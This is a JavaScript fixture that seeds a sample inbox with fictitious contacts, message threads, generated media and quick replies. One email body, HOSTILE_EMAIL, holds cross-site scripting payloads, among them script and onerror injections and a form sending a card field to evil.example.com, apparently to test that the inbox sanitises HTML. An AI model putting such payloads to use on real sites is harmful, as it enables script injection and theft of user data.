// @ts-check
'use strict';

// The inbox's sample data: contacts with threads, one thread holding every message kind and
// status, recordings and attachments as real bytes, and the quick replies. Plainly fictitious:
// example.com addresses and 555 numbers only.

const { attachmentEmail } = require('./composers');

const MEDIA_PATH = '/api/v3/inbox-media/';

/**
 * A WAV recording: 16 kHz, mono, 16-bit, a soft tone of the given length.
 * @param {number} seconds
 * @param {number} [hz]
 */
function toneWav(seconds, hz = 440) {
  const rate = 16000;
  const samples = Math.round(rate * seconds);
  const data = Buffer.alloc(samples * 2);
  for (let i = 0; i < samples; i += 1) {
    data.writeInt16LE(Math.round(Math.sin((2 * Math.PI * hz * i) / rate) * 6000), i * 2);
  }
  const header = Buffer.alloc(44);
  header.write('RIFF', 0, 'ascii');
  header.writeUInt32LE(36 + data.length, 4);
  header.write('WAVE', 8, 'ascii');
  header.write('fmt ', 12, 'ascii');
  header.writeUInt32LE(16, 16);
  header.writeUInt16LE(1, 20);
  header.writeUInt16LE(1, 22);
  header.writeUInt32LE(rate, 24);
  header.writeUInt32LE(rate * 2, 28);
  header.writeUInt16LE(2, 32);
  header.writeUInt16LE(16, 34);
  header.write('data', 36, 'ascii');
  header.writeUInt32LE(data.length, 40);
  return Buffer.concat([header, data]);
}

// A 1 by 1 picture in each format the bubbles show.
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==',
  'base64',
);
const JPG = Buffer.from(
  '/9j/4AAQSkZJRgABAQEASABIAAD/2wBDAP//////////////////////////////////////////////////////////////////////////////////////wgALCAABAAEBAREA/8QAFBABAAAAAAAAAAAAAAAAAAAAAP/aAAgBAQABPxA=',
  'base64',
);
const PDF = Buffer.from(
  '%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj\n3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 200 200]>>endobj\ntrailer<</Root 1 0 R>>\n%%EOF\n',
  'latin1',
);

/** Served files by name, with their types; built once, they never change. */
const media = new Map([
  ['call-recording.wav', { contentType: 'audio/wav', data: toneWav(3.2) }],
  ['voicemail.wav', { contentType: 'audio/wav', data: toneWav(2, 330) }],
  ['quick-voice.wav', { contentType: 'audio/wav', data: toneWav(1.5, 520) }],
  ['picture.png', { contentType: 'image/png', data: PNG }],
  ['postcard.jpg', { contentType: 'image/jpeg', data: JPG }],
  ['letter.pdf', { contentType: 'application/pdf', data: PDF }],
]);

/**
 * @param {string} origin
 * @param {string} name
 */
const mediaUrl = (origin, name) => `${origin}${MEDIA_PATH}${name}`;

/**
 * The contacts the threads are about, as the details endpoint serves them.
 * @type {Record<string, unknown>[]}
 */
const inboxContacts = [
  {
    id: 1,
    firstName: 'Morgan',
    lastName: 'Blake',
    email: 'morgan.blake@example.com',
    number: '15555550111',
    address: '12 Harbor Street',
    city: 'Springfield',
    state: 'IL',
    zip: '62701',
    country: 'USA',
    lastNumber: 2,
  },
  { id: 2, firstName: 'Riley', lastName: 'Stone', number: '15555550112', isBlock: 1 },
  { id: 3, firstName: 'Avery', lastName: 'Quinn', number: '15555550113', isUnsubscribe: 1 },
  {
    id: 4,
    firstName: 'Jamie',
    lastName: 'Fox',
    email: 'jamie.fox@example.com',
    number: '',
    address: '4 Dock Road',
  },
  { id: 5, firstName: 'Taylor', lastName: 'Reed', number: '15555550115', address: '5 Pier Lane' },
  {
    id: 6,
    firstName: 'Drew',
    lastName: 'Park',
    email: 'drew.park@example.com',
    number: '15555550116',
    address: '',
  },
  ...Array.from({ length: 19 }, (_, i) => {
    const id = i + 7;
    return {
      id,
      firstName: i % 5 === 0 ? '' : `Contact${id}`,
      lastName: i % 5 === 0 ? '' : 'Sample',
      email: `contact${id}@example.com`,
      number: `155555502${String(id).padStart(2, '0')}`,
      address: `${id} Bay Avenue`,
    };
  }),
];

const HOSTILE_EMAIL =
  '<p>Hello from the open house.</p>' +
  '<script>window.parent.__hostileRan = true; document.title = "hacked";</script>' +
  '<img src="x" onerror="window.parent.__hostileRan = true">' +
  '<a href="javascript:window.parent.__hostileRan=true">Click here</a>' +
  '<meta http-equiv="refresh" content="0;url=https://evil.example.com">' +
  '<iframe src="https://evil.example.com"></iframe>' +
  '<form action="https://evil.example.com/steal"><input name="card"><button>Send</button></form>' +
  '<p>Regards, <b>Morgan</b></p><br><br>';

/**
 * Every kind and status a thread draws, newest first, for contact 1.
 * @param {string} origin
 * @param {(minutesAgo: number) => string} ago
 */
function everyKindThread(origin, ago) {
  const url = (/** @type {string} */ name) => mediaUrl(origin, name);
  /** @type {Record<string, unknown>[]} */
  const rows = [
    { contentType: 1, inOut: 1, status: 1, message: 'See you at 5 &amp; bring the <b>keys</b>' },
    { contentType: 1, inOut: 2, status: 1, message: 'Sent text', virtualNumberId: 2 },
    { contentType: 1, inOut: 2, status: 2, message: 'Failed text' },
    { contentType: 1, inOut: 2, status: 3, message: 'Queued text' },
    { contentType: 1, inOut: 2, status: 4, message: 'Undelivered text' },
    { contentType: 1, inOut: 2, status: 0, message: 'Pending text' },
    { contentType: 1, inOut: 1, status: 6, message: 'gone' },
    {
      contentType: 2,
      inOut: 1,
      status: 1,
      message: 'A picture &amp; more',
      fileUrl: url('picture.png'),
    },
    { contentType: 2, inOut: 2, status: 1, message: 'No picture', fileUrl: '' },
    {
      contentType: 4,
      inOut: 1,
      status: 1,
      subject: 'Open house &amp; offer',
      message: HOSTILE_EMAIL,
      attachments: `${url('picture.png')}, ${url('letter.pdf')}`,
    },
    {
      contentType: 4,
      inOut: 2,
      status: 1,
      messageSubject: 'Documents',
      message: '<p>Here are the documents.</p>',
      attachments: [{ file_name: 'picture.png', file_url: url('picture.png') }],
    },
    { contentType: 4, inOut: 2, status: 6, subject: 'Deleted mail', message: '<p>x</p>' },
    { contentType: 5, inOut: 1, status: 1, message: 'Missed Call', virtualNumberId: 1 },
    {
      contentType: 5,
      inOut: 2,
      status: 1,
      message: 'Outbound call',
      attachments: url('call-recording.wav'),
    },
    {
      contentType: 3,
      inOut: 2,
      status: 1,
      message: 'Voicemail drop',
      attachments: url('voicemail.wav'),
    },
    { contentType: 3, inOut: 1, status: 1, message: 'Voicemail in', virtualNumberId: 1 },
    { contentType: 16, inOut: 2, status: 1, message: 'Called about the listing' },
    {
      contentType: 21,
      inOut: 2,
      status: 1,
      message: 'Postcard message',
      fileUrl: url('postcard.jpg'),
    },
    { contentType: 22, inOut: 2, status: 1, message: 'Greeting card', fileUrl: url('picture.png') },
    { contentType: 23, inOut: 2, status: 1, message: 'A gift', giftSkuId: 'Coffee Card' },
    { contentType: 24, inOut: 2, status: 1, message: 'Letter message', fileUrl: url('letter.pdf') },
    { contentType: 26, inOut: 1, status: 1, message: 'Form response' },
    { contentType: 29, inOut: 2, status: 1, message: 'Thanks gift' },
    { contentType: 1, inOut: 0, status: 1, message: 'Direction unknown' },
    // The composers' mail whose attachments are a JSON text, one of them no web address.
    attachmentEmail(origin),
  ];
  return rows.map((row, i) => ({
    id: 1000 + i,
    from: row.inOut === 1 ? '15555550111' : '15555550101',
    createdAt: ago(i * 37 + 5),
    ...row,
  }));
}

/**
 * A fresh copy of the inbox's state.
 * @param {{ origin: string }} options
 */
function seed({ origin }) {
  const now = Date.now();
  const ago = (/** @type {number} */ minutes) => new Date(now - minutes * 60000).toISOString();
  const kinds = [1, 2, 4, 5, 5, 3, 3, 23, 21, 22, 24];
  const threads = inboxContacts.map((contact, i) => {
    const messageType = i === 0 ? 1 : kinds[i % kinds.length];
    const inOut = i % 3 === 0 ? 2 : 1;
    const message =
      messageType === 5 && inOut === 1
        ? 'Missed Call'
        : messageType === 4
          ? '<p>Mail body</p>'
          : `Last message &amp; note ${contact.id}`;
    return {
      id: 500 + Number(contact.id),
      messageType,
      message,
      subject:
        messageType === 4 ? 'A long subject line for the listing on Harbor Street today' : '',
      inOut,
      isRead: i % 4 === 1 ? 1 : i % 2,
      // Newest first; the eleventh thread was yesterday and later ones older still.
      lastCommunicatedAt: ago(i < 10 ? i * 20 + 1 : i * 24 * 60),
      contactInfo: {
        id: contact.id,
        firstName: contact.firstName ?? '',
        lastName: contact.lastName ?? '',
        email: contact.email ?? '',
        number: contact.number ?? '',
        isFavourite: i % 6 === 2,
        isArchived: i >= 22,
      },
    };
  });
  /** @type {Record<string, Record<string, unknown>[]>} */
  const conversations = { 1: everyKindThread(origin, ago) };
  for (const thread of threads.slice(1)) {
    const id = Number(thread.contactInfo.id);
    conversations[id] = [
      {
        id: 2000 + id,
        contentType: thread.messageType,
        message: thread.message,
        subject: thread.subject,
        inOut: thread.inOut,
        status: 1,
        from: thread.contactInfo.number,
        createdAt: thread.lastCommunicatedAt,
      },
    ];
  }
  const voice = mediaUrl(origin, 'quick-voice.wav');
  const picture = mediaUrl(origin, 'picture.png');
  const smsReplies = [
    'Greeting',
    'Follow up',
    'Showing (Saturday)',
    'Price v2.0',
    'Open house',
    'Thanks',
    'Directions',
    'Reminder',
    'Offer received',
    'Call me',
  ].map((title, i) => ({
    id: 300 + i,
    title,
    type: i === 3 ? 5 : 2,
    message: `Hi [[first_name]], ${title.toLowerCase()}&nbsp;<b>today</b>`,
    videoFileUrl: i === 3 ? picture : '',
  }));
  const quickReplies = [
    ...smsReplies,
    { id: 310, title: '', type: 2, message: 'Untitled reply' },
    { id: 320, title: 'Welcome mail', type: 1, subject: 'Welcome', message: '<p>Welcome!</p>' },
    { id: 321, title: 'Listing mail', type: 1, subject: 'Listing', message: '<p>Listing</p>' },
    { id: 330, title: 'Voice hello', type: 3, message: 'Hello', videoFileUrl: voice },
    { id: 331, title: 'Voice without file', type: 3, message: 'Hi' },
  ];
  return {
    inboxThreads: threads,
    conversations,
    quickReplies,
    /** Scheduled sends the service accepted, newest last. */
    scheduledMessages: /** @type {Record<string, unknown>[]} */ ([]),
  };
}

/**
 * A long thread for one contact, newest first, a message every ten minutes: texts both ways,
 * with an e-mail (bodies of one to four paragraphs, so their pages measure differently) every
 * `emailEvery`-th message and a call or a note now and then.
 * @param {{ number: string, count: number, emailEvery: number }} options
 * @param {number} now epoch milliseconds
 */
function longThread({ number, count, emailEvery }, now) {
  /** @type {Record<string, unknown>[]} */
  const rows = [];
  for (let i = 0; i < count; i += 1) {
    const inOut = i % 3 === 0 ? 2 : 1;
    const base = {
      id: 100000 + i,
      inOut,
      status: 1,
      from: inOut === 1 ? number : '15555550101',
      createdAt: new Date(now - (i * 10 + 1) * 60000).toISOString(),
    };
    if (emailEvery > 0 && i % emailEvery === emailEvery - 1) {
      const paragraphs = Array.from(
        { length: (i % 4) + 1 },
        (_, p) => `<p>Message ${i + 1}, part ${p + 1}: the listing &amp; the viewing times.</p>`,
      );
      rows.push({
        ...base,
        contentType: 4,
        subject: `Listing update ${i + 1}`,
        message: paragraphs.join(''),
      });
    } else if (i % 25 === 12) {
      rows.push({
        ...base,
        contentType: 5,
        message: inOut === 1 ? 'Missed Call' : 'Outbound call',
      });
    } else if (i % 40 === 20) {
      rows.push({ ...base, contentType: 16, inOut: 2, message: `Note ${i + 1} about the viewing` });
    } else {
      rows.push({
        ...base,
        contentType: 1,
        message: `Text ${i + 1}: see you at ${(i % 12) + 1} &amp; thanks`,
      });
    }
  }
  return rows;
}

module.exports = { MEDIA_PATH, inboxContacts, longThread, media, seed };
